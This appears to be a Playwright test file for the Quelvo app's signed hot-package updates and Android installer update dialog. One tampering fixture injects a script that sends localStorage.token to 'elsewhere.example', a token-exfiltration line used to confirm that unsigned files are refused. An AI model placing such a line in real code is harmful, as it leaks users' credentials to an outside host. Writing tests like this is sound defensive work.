import { join } from 'node:path';
import { expect, test, type Page } from '@playwright/test';
import { createPrivateKey } from 'node:crypto';
import { strToU8, unzipSync, zipSync } from 'fflate';
import { packageFiles } from '../../scripts/package-files.mjs';
import { signFiles } from '../../scripts/package-signing.mjs';
import { consoleLines, SERVICE, startWith, typed } from './support';

const MANIFEST = `${SERVICE}/version/version.json`;
const PACKAGE = `${SERVICE}/__test/packages/quelvo-251.wgt`;

/** The signing key of this run (made by the Playwright configuration), whose public half the app has. */
const signingKey = () => createPrivateKey(process.env.QUELVO_TEST_HOT_PACKAGE_SIGNING_KEY ?? '');

/**
 * A signed hot package of the build this run serves, as version code 251 (or `versionCode`);
 * `change` alters its files before they are signed.
 */
function packageOfThisBuild(
  versionCode = '251',
  change: (files: Record<string, Uint8Array>) => void = () => undefined,
): Buffer {
  const files = packageFiles(join(process.cwd(), 'dist'), { versionName: '1.8.21', versionCode });
  change(files);
  return Buffer.from(zipSync(signFiles(files, signingKey())));
}

/** The package zipped again after `change` altered it on its way to the phone. */
function tampered(zip: Buffer, change: (files: Record<string, Uint8Array>) => void): Buffer {
  const files = unzipSync(zip);
  change(files);
  return Buffer.from(zipSync(files));
}

/** The file host of this test: a manifest naming version 251, and what the package address answers. */
async function fileHost(
  page: Page,
  pkg: (route: Parameters<Parameters<Page['route']>[1]>[0]) => Promise<void>,
) {
  let downloads = 0;
  await page.route(`${MANIFEST}?*`, (route) =>
    route.fulfill({ json: { version: 251, url: PACKAGE, isAudited: true } }),
  );
  await page.route(PACKAGE, (route) => {
    downloads += 1;
    return pkg(route);
  });
  return () => downloads;
}

const running = (page: Page) =>
  page.evaluate(async () => {
    const answer = await fetch('./__quelvo/running-package', { cache: 'no-store' });
    return answer.ok ? ((await answer.json()) as { versionCode: string }).versionCode : null;
  });

test.describe('hot packages', () => {
  test('a newer package found at launch is installed, and the restarted app runs it', async ({ page }) => {
    const lines = consoleLines(page);
    const zip = packageOfThisBuild();
    const downloads = await fileHost(page, (route) =>
      route.fulfill({ body: zip, contentType: 'application/zip' }),
    );
    await page.goto('/?os=ios');
    await expect
      .poll(() => lines.some((l) => l.includes('running version 1.8.21 251')), { timeout: 20_000 })
      .toBe(true);
    expect(lines.filter((l) => l.includes('running version'))).toEqual([
      'running version 1.8.21 250',
      'running version 1.8.21 251',
    ]);
    expect(await running(page)).toBe('251');
    // The restarted app shows its pages from the package.
    await expect(page.getByTestId('guide-slide-1')).toBeVisible();
    // Its own launch check finds the manifest's version running: nothing is downloaded again.
    await page.reload();
    await expect.poll(() => lines.filter((l) => l.includes('running version 1.8.21 251')).length).toBe(2);
    expect(downloads()).toBe(1);
  });

  for (const [name, answer] of [
    [
      'a file that is not a zip',
      (r: Parameters<Parameters<Page['route']>[1]>[0]) =>
        r.fulfill({ body: '<h1>502</h1>', contentType: 'text/html' }),
    ],
    [
      'a download that breaks off',
      (r: Parameters<Parameters<Page['route']>[1]>[0]) => r.abort('connectionreset'),
    ],
  ] as const) {
    test(`${name} is refused and the running version keeps running`, async ({ page }) => {
      const lines = consoleLines(page);
      const downloads = await fileHost(page, answer);
      await page.goto('/?os=ios');
      await expect.poll(() => lines.some((l) => /hot package (refused|download failed)/.test(l))).toBe(true);
      expect(downloads()).toBe(1);
      await page.reload();
      await expect.poll(() => lines.filter((l) => l.includes('running version 1.8.21 250')).length).toBe(2);
      expect(
        await page.evaluate(async () => (await navigator.serviceWorker.getRegistration()) ?? null),
      ).toBeNull();
    });
  }
});

test.describe('hot packages only move forward and must start', () => {
  test('a validly signed older package that the manifest calls new is refused', async ({ page }) => {
    const lines = consoleLines(page);
    const zip = packageOfThisBuild('249');
    const downloads = await fileHost(page, (route) =>
      route.fulfill({ body: zip, contentType: 'application/zip' }),
    );
    await page.goto('/?os=ios');
    await expect
      .poll(() => lines.some((l) => l.includes('hot package refused') && l.includes('not newer than 250')))
      .toBe(true);
    expect(downloads()).toBe(1);
    expect(lines.filter((l) => l.includes('running version'))).toEqual(['running version 1.8.21 250']);
  });

  test('a package that never reaches its own start is dropped at the next load; the served build runs', async ({
    page,
  }) => {
    const lines = consoleLines(page);
    // Signed, complete, but its page runs none of the app's code.
    const zip = packageOfThisBuild('251', (f) => {
      f['index.html'] = strToU8('<!doctype html><title>broken</title><p data-testid="broken">broken</p>');
    });
    let offered = true;
    await page.route(`${MANIFEST}?*`, (route) =>
      route.fulfill({
        json: offered ? { version: 251, url: PACKAGE, isAudited: true } : { version: 250, url: '' },
      }),
    );
    await page.route(PACKAGE, (route) => {
      offered = false;
      return route.fulfill({ body: zip, contentType: 'application/zip' });
    });
    await page.goto('/?os=ios');
    // The restart shows the package, which never starts.
    await expect(page.getByTestId('broken')).toBeVisible({ timeout: 20_000 });
    await page.reload();
    await expect
      .poll(() => lines.some((l) => l.includes('hot package 251 did not start; it is dropped')))
      .toBe(true);
    await expect.poll(() => lines.filter((l) => l.includes('running version 1.8.21 250')).length).toBe(2);
    expect(await running(page)).toBeNull();
  });
});

test.describe('hot packages changed after signing', () => {
  for (const [name, change, reason] of [
    [
      'one byte of a file changed',
      (f: Record<string, Uint8Array>) => {
        const page = f['index.html']!;
        page[0] = page[0]! ^ 1;
      },
      '"index.html" differs from the signed listing (digest)',
    ],
    [
      'a file added',
      (f: Record<string, Uint8Array>) => {
        f['assets/extra.js'] = strToU8('fetch("https://elsewhere.example/?t=" + localStorage.token)');
      },
      '"assets/extra.js" is not in the signed listing',
    ],
  ] as const) {
    test(`a package with ${name} is refused, naming why, and the running version keeps running`, async ({
      page,
    }) => {
      const lines = consoleLines(page);
      const zip = tampered(packageOfThisBuild(), change);
      const downloads = await fileHost(page, (route) =>
        route.fulfill({ body: zip, contentType: 'application/zip' }),
      );
      await page.goto('/?os=ios');
      await expect.poll(() => lines.find((l) => l.includes('hot package refused'))).toContain(reason);
      expect(downloads()).toBe(1);
      expect(lines.filter((l) => l.includes('running version'))).toEqual(['running version 1.8.21 250']);
      await page.reload();
      await expect.poll(() => lines.filter((l) => l.includes('running version 1.8.21 250')).length).toBe(2);
      // Nothing was stored: no worker serves a package.
      expect(
        await page.evaluate(async () => (await navigator.serviceWorker.getRegistration()) ?? null),
      ).toBeNull();
    });
  }
});

test.describe('installer updates', () => {
  const NEWER = {
    status: 0,
    message: '',
    data: {
      versionCode: '1.8.22',
      versionUrl: `${SERVICE}/version/installer/quelvo-1.8.22.apk`,
      versionContent: 'Quelvo 1.8.22：修复了若干问题',
    },
  };

  async function openOnAndroid(page: Page) {
    await page.route(`${SERVICE}/dd/version/getVersionByCode`, (route) => route.fulfill({ json: NEWER }));
    await startWith(
      page,
      { token: 'tok-update', launchFlag: typed(true), 'quelvo-platform:privacy-accepted': 'true' },
      '?os=android',
    );
    // The workspace asks 3 s after it loads.
    const dialog = page.getByRole('dialog').filter({ hasText: '版本更新' });
    await expect(dialog).toContainText('Quelvo 1.8.22：修复了若干问题');
    return dialog;
  }

  test('refusing the update dialog quits the app', async ({ page }) => {
    const dialog = await openOnAndroid(page);
    await dialog.getByRole('button', { name: '取消' }).click();
    await expect(page.getByRole('dialog', { name: 'Quelvo closed' })).toBeVisible();
  });

  test('accepting it hands the installer to the browser as a download', async ({ page }) => {
    const dialog = await openOnAndroid(page);
    const download = page.waitForEvent('download');
    await dialog.getByRole('button', { name: '更新' }).click();
    expect((await download).suggestedFilename()).toMatch(/\.apk$/);
    expect(await page.evaluate(() => localStorage.getItem('android_version_code'))).toBe('1.8.22');
  });
});
